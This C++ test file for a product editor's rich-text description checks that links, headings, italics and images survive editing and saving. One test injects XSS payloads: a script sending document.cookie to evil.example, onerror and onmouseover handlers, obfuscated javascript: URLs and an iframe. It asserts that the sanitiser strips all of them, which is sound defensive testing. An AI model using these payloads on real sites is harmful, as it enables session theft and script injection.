// The product editor's description against the sandbox backend: what a rich description keeps
// when it is opened, edited and saved, and what never reaches the backend.
#include "ui/screens/components/description_sanitizer.h"
#include "ui/screens/products/products_test_support.h"

namespace vx::products {
namespace {

using namespace testing;
namespace demo = sandbox::demo;

// What an earlier editor, an import or the assistant may have left: a heading, a link, italics
// and an image, with attributes the sanitiser does not keep.
const std::string kRich =
    "<h2 class=\"lead\">Kenyan sugar</h2>"
    "<p>Grown in <em>Mumias</em>. See <a href=\"https://duka.example.com/sugar\" "
    "title=\"guide\">our guide</a>.</p>"
    "<img src=\"https://cdn.example.com/sugar.jpg\" alt=\"A bag of sugar\">";

class ProductDescription : public ProductsFixture {
protected:
  void SetUp() override {
    signIn();
    serverWrite("PUT", "/products/" + demo::productId(1), {{"description", kRich}});
    open("/product/" + demo::productId(1));
    ASSERT_TRUE(h.byLabel("Description").exists()) << h.visibleText();
  }
  std::string savedDescription() {
    return serverProduct(demo::productId(1)).value("description", "");
  }
  // The markup the editor was rendered with.
  std::string shown() {
    for (const auto& child : h.byLabel("Description").node().children()) {
      if (child.kind() == html::Node::Kind::Trusted) return child.textValue();
    }
    return "";
  }
};

TEST_F(ProductDescription, AnEditKeepsTheLinksHeadingsItalicsAndImagesItHad) {
  // What the editor holds once the person typed a paragraph at its end: the page sends the
  // region's whole markup, the sanitised description it was given plus the new text.
  const std::string edited = components::sanitizeDescription(kRich) + "<p>Now in 2 kg bags.</p>";
  h.byLabel("Description").fill(edited);
  EXPECT_TRUE(h.sees("Unsaved changes"));
  saveFromBar();
  std::string saved = savedDescription();
  for (const char* kept :
       {"<h2>Kenyan sugar</h2>", "<em>Mumias</em>", "<a href=\"https://duka.example.com/sugar\"",
        "<img src=\"https://cdn.example.com/sugar.jpg\" alt=\"A bag of sugar\">",
        "<p>Now in 2 kg bags.</p>"})
    EXPECT_NE(saved.find(kept), std::string::npos) << kept << "\nsaved: " << saved;
  EXPECT_FALSE(h.sees("Unsaved changes"));
}

TEST_F(ProductDescription, OpeningAndSavingLeavesTheDescriptionAsItWas) {
  EXPECT_EQ(shown(), components::sanitizeDescription(kRich)) << "the editor shows it sanitised";
  EXPECT_NE(shown().find("<a href=\"https://duka.example.com/sugar\""), std::string::npos);
  EXPECT_FALSE(h.sees("Unsaved changes")) << "opening is not an edit";
  // The page gives back what it was given (focus and blur without typing): still no edit.
  h.byLabel("Description").fill(shown());
  EXPECT_FALSE(h.sees("Unsaved changes"));
  h.byLabel("Title").fill("White Sugar 1 kg bag");
  saveFromBar();
  EXPECT_EQ(savedDescription(), kRich) << "nothing rewritten, nothing lost";
  EXPECT_EQ(serverProduct(demo::productId(1))["title"], "White Sugar 1 kg bag");
}

TEST_F(ProductDescription, HostileMarkupTypedOrPastedIsRemovedBeforeItIsStored) {
  h.byLabel("Description")
      .fill(
          "<p "
          "onmouseover=\"steal()\">Fresh</p><script>fetch('https://evil.example/'+document.cookie)"
          "</script><img src=\"x\" onerror=\"alert(1)\"><img src=\"https://cdn.example.com/b.png\" "
          "onerror=\"alert(2)\"><a href=\"javascript:alert(3)\">pay here</a><a "
          "href=\"jav&#x09;ascript"
          ":alert(4)\">or here</a><iframe src=\"https://evil.example\"></iframe><p "
          "style=\"background:"
          "url(javascript:alert(5))\">Sweet</p>");
  EXPECT_EQ(shown().find("script"), std::string::npos)
      << "the next render holds only what was kept";
  saveFromBar();
  std::string saved = savedDescription();
  EXPECT_EQ(saved, "<p>Fresh</p><img src=\"https://cdn.example.com/b.png\"><a>pay here</a>"
                   "<a>or here</a><p>Sweet</p>");
}

TEST_F(ProductDescription, AnEditTooLongToKeepIsNotSavedAsIfItWere) {
  h.byLabel("Title").fill("White Sugar 1 kg bag");
  h.byLabel("Description")
      .fill("<p>" + std::string(components::kMaxDescriptionBytes, 'a') + "</p>");
  saveFromBar();
  EXPECT_TRUE(h.sees("the last change was not kept")) << h.visibleText();
  EXPECT_EQ(serverProduct(demo::productId(1))["title"], "White Sugar 1kg") << "nothing was sent";
  EXPECT_TRUE(h.sees("Unsaved changes"));
}

TEST_F(ProductDescription, DiscardingAnEditShowsTheDescriptionAgain) {
  h.byLabel("Description").fill("<p>Gone</p>");
  EXPECT_TRUE(h.sees("Unsaved changes"));
  h.button("Discard").click();
  h.settle();
  EXPECT_EQ(shown(), components::sanitizeDescription(kRich));
  EXPECT_FALSE(h.sees("Unsaved changes"));
}

TEST_F(ProductDescription, TheQuickCollectionDialogHasTheSameEditor) {
  h.button("+ Create a new collection").click();
  h.settle();
  h.byLabel("Title").nth(1).fill("Baking");
  auto description = h.byLabel("Description").nth(1);
  EXPECT_EQ(description.attr("data-rich-text"), "");
  description.fill("<h2>Bake</h2><p>With <em>love</em><img src=x onerror=alert(1)></p>");
  h.button("Save").nth(0).click();
  h.settle();
  ASSERT_TRUE(h.button("Remove Baking").exists()) << h.visibleText();
  httplib::Client c("127.0.0.1", sandbox.sandbox.port());
  auto r = c.Get("/api/v1/collections?limit=100", {{"Authorization", "Bearer " + token}});
  ASSERT_TRUE(r);
  std::string stored;
  for (const auto& collection : json::parse(r->body).value("collections", json::array())) {
    if (collection.value("title", "") == "Baking") stored = collection.value("description", "");
  }
  EXPECT_EQ(stored, "<h2>Bake</h2><p>With <em>love</em></p>");
}

} // namespace
} // namespace vx::products
